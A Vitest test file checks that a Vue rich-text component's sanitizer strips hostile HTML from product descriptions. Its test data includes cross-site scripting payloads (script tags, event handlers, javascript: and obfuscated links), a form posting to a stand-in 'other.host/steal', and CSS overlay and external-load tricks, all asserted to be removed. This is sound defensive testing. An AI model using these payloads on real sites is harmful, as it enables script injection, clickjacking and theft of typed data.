import { describe, expect, it } from 'vitest'
import { mount } from '@vue/test-utils'
import RichText from './rich-text.vue'
import { richTextHtml } from '@/common/sanitize'
import { globalMountOptions } from '@test/helpers'
import { baseUrl } from '@/config'

function shown(nodes: string): HTMLElement {
  const wrapper = mount(RichText, { props: { nodes }, global: globalMountOptions })
  return wrapper.find<HTMLElement>('.rich-text').element
}

// Every payload comes after some content: a leading <style> is moved out of the body by the parser.
const LEAD = '<p>E0级板材</p>'
const NO_REFERRER = 'referrerpolicy="no-referrer"'

describe('rich text', () => {
  it.each([
    ['<p><img src="/upload/a.png"></p>', `<p><img src="${baseUrl}/upload/a.png" alt="" ${NO_REFERRER}></p>`],
    ['<img src="upload/a.png">', `<img src="${baseUrl}/upload/a.png" alt="" ${NO_REFERRER}>`],
    ['<img src="https://cdn.example/a.png">', `<img src="https://cdn.example/a.png" alt="" ${NO_REFERRER}>`],
    ['<img src="//cdn.example/a.png">', `<img src="//cdn.example/a.png" alt="" ${NO_REFERRER}>`],
    [
      '<img src="/a.png" srcset="https://cdn.example/a2.png 2x">',
      `<img src="${baseUrl}/a.png" srcset="https://cdn.example/a2.png 2x" alt="" ${NO_REFERRER}>`,
    ],
    [
      '<img src="data:image/png;base64,AAAA">',
      `<img src="data:image/png;base64,AAAA" alt="" ${NO_REFERRER}>`,
    ],
    ['<img src="/a.png" alt="E0级板材">', `<img src="${baseUrl}/a.png" alt="E0级板材" ${NO_REFERRER}>`],
  ])(
    'resolves %s against the server; a picture without text is decoration, and none tells its host where it shows',
    (html, shown) => {
      expect(richTextHtml(html, baseUrl)).toBe(shown)
    },
  )

  it('runs nothing from the server: scripts, handlers and javascript: addresses are dropped', () => {
    const html = shown(
      '<p>板材<script>window.hit=1</script></p><img src="/x.svg" onerror="window.hit=2"><a href="javascript:alert(1)">链接</a>',
    ).outerHTML
    expect(html).toContain('板材')
    expect(html).not.toMatch(/script|onerror|javascript:/)
    expect((window as unknown as { hit?: number }).hit).toBeUndefined()
  })

  it.each([
    [
      'a form that posts what is typed',
      '<form action="https://other.host/steal"><input name="p"><button>提交</button></form>',
    ],
    [
      'fields outside a form',
      '<input formaction="https://other.host/"><select><option>a</option></select><textarea></textarea>',
    ],
    ['a style sheet', '<style>body{background:url(https://other.host/t.png)}</style>'],
    ['a linked style sheet', '<link rel="stylesheet" href="https://other.host/x.css">'],
    ['a refresh to another host', '<meta http-equiv="refresh" content="0;url=https://other.host/">'],
    ['a base address', '<base href="https://other.host/">'],
    ['an SVG that loads', '<svg onload="window.hit=3"><circle r="4"/></svg>'],
    ['a frame', '<iframe src="https://other.host/"></iframe>'],
  ])('drops %s', (_case, payload) => {
    const box = shown(LEAD + payload)
    expect(box.textContent).toContain('E0级板材')
    expect(
      box.querySelector('form, input, button, select, textarea, style, link, meta, base, svg, iframe'),
    ).toBeNull()
    expect(box.innerHTML).not.toContain('other.host')
  })

  it.each([
    [
      'a fixed overlay',
      '<div style="position:fixed;inset:0;z-index:2147483647;background:#fff">盖</div>',
      'background-color: rgb(255, 255, 255)',
    ],
    ['a moved block', '<div style="position:absolute;top:-100px;transform:scale(9)">移</div>', null],
    [
      'a background from another host',
      '<p style="background-image:url(https://other.host/t.png)">图</p>',
      null,
    ],
    ['a hidden url', '<p style="background:u\\rl(https://other.host/t.png)">图</p>', null],
    ["an overlay through the app's own class", '<div class="van-overlay" id="app">盖</div>', null],
    [
      'a block laid over the text before it',
      '<div style="margin: -300px 0 0 -20px">盖</div>',
      'margin-right: 0px; margin-bottom: 0px',
    ],
    ['a computed negative margin', '<div style="margin-bottom: calc(10px - 2000px)">盖</div>', null],
    ['a block that pushes what follows down', '<div style="height: 2000px">盖</div>', null],
    [
      'a block wider than the box',
      '<div style="width: 3000px; max-width: 120%">盖</div>',
      'width: min(3000px, 100%); max-width: 100%',
    ],
    ['a computed width', '<div style="width: calc(100vw + 100px); max-width: max-content">盖</div>', null],
  ])('keeps %s inside its box and loading nothing', (_case, payload, style) => {
    const box = shown(LEAD + payload)
    const block = box.lastElementChild as HTMLElement
    expect(block.textContent).toMatch(/[盖移图]/)
    expect(block.getAttribute('style')).toBe(style)
    expect(block.hasAttribute('class') || block.hasAttribute('id')).toBe(false)
    expect(box.innerHTML).not.toContain('other.host')
  })

  it('keeps a table at the height of its cells and loads no cell background', () => {
    const box = shown(
      LEAD +
        '<table height="2000" background="https://other.host/t.png"><tr><td height="900" background="https://other.host/c.png">盖</td></tr></table>',
    )
    expect(box.textContent).toContain('盖')
    expect(box.querySelector('[height], [background]')).toBeNull()
  })

  it('keeps the text and box styles of product texts', () => {
    const box = shown(
      LEAD +
        '<p style="color: red; font-size: 14px; font-weight: bold; text-align: center; line-height: 2; ' +
        'text-decoration: underline; margin: 30px 0; padding: 4px; width: 100%; max-width: 300px">规格</p>',
    )
    const style = (box.querySelector('p:last-child') as HTMLElement).style
    expect(style.color).toBe('red')
    expect(style.fontSize).toBe('14px')
    expect(style.fontWeight).toBe('bold')
    expect(style.textAlign).toBe('center')
    expect(style.lineHeight).toBe('2')
    expect(style.textDecoration).toContain('underline')
    expect([style.marginTop, style.marginLeft]).toEqual(['30px', '0px'])
    expect(style.paddingTop).toBe('4px')
    expect([style.width, style.maxWidth]).toEqual(['100%', 'min(300px, 100%)'])
  })

  it.each([
    ['a foreign link', 'https://other.host/a', 'https://other.host/a'],
    ['a link of the server', '/article/3', `${baseUrl}/article/3`],
    ['a protocol-relative link', '//other.host/a', 'https://other.host/a'],
  ])('opens %s outside the app, telling it nothing', (_case, href, address) => {
    const link = shown(`${LEAD}<a href="${href}" target="_top">去看看</a>`).querySelector('a')!
    expect(link.getAttribute('href')).toBe(address)
    expect(link.target).toBe('_blank')
    expect(link.rel.split(' ')).toEqual(expect.arrayContaining(['noopener', 'noreferrer']))
  })

  it.each([
    ['javascript:', 'javascript:alert(1)'],
    ['data:', 'data:text/html,<script>alert(1)</script>'],
    ['a spaced javascript:', ' jav&#x09;ascript:alert(1)'],
    ['mailto:', 'mailto:a@other.host'],
    ['an app scheme', 'intent://other.host#Intent;end'],
  ])('drops a %s link and keeps its text', (_case, href) => {
    const box = shown(`${LEAD}<a href="${href}">去看看</a><map><area href="${href}"></map>`)
    expect(box.textContent).toContain('去看看')
    expect(box.querySelector('[href]')).toBeNull()
  })

  it('shows nothing for empty HTML', () => {
    expect(richTextHtml(null, baseUrl)).toBe('')
  })
})
